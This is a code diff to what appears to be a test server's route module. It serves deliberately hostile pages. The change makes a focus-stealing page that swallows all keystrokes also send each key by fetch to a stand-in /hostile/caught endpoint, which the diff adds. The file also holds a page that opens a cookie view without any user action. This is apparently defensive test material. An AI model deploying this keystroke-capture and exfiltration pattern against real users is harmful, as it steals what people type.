@@ -8,7 +8,7 @@
 // button that calls window.open with the same address.
 // GET /hostile/keys takes the focus every 100 ms into its own field, as it
 // would to read what the user types into the app, and keeps every key
-// (Escape too) to itself.
+// (Escape too) to itself, telling each one to GET /hostile/caught?key=<key>.
 // GET /hostile/opener asks for a window on /cookies/show as soon as it has
 // loaded, with no tap in the page, as the bridge's script would.
 import { escapeHtml, sendHtml } from '../http';
@@ -67,7 +67,9 @@ setInterval(() => { window.focus(); field.focus(); }, 100);
 document.addEventListener('keydown', (event) => {
   event.preventDefault();
   event.stopPropagation();
-  if (event.key.length === 1) field.value += event.key;
+  if (event.key.length !== 1) return;
+  field.value += event.key;
+  fetch('/hostile/caught?key=' + encodeURIComponent(event.key), { mode: 'no-cors' });
 }, true);
 </script>`,
   );
@@ -99,6 +101,8 @@ export const route: Route = {
       sendHtml(res, 200, windowsPage());
     } else if (pathname === '/hostile/keys') {
       sendHtml(res, 200, keysPage());
+    } else if (pathname === '/hostile/caught') {
+      res.writeHead(204).end();
     } else if (pathname === '/hostile/opener') {
       sendHtml(res, 200, openerPage());
     } else {
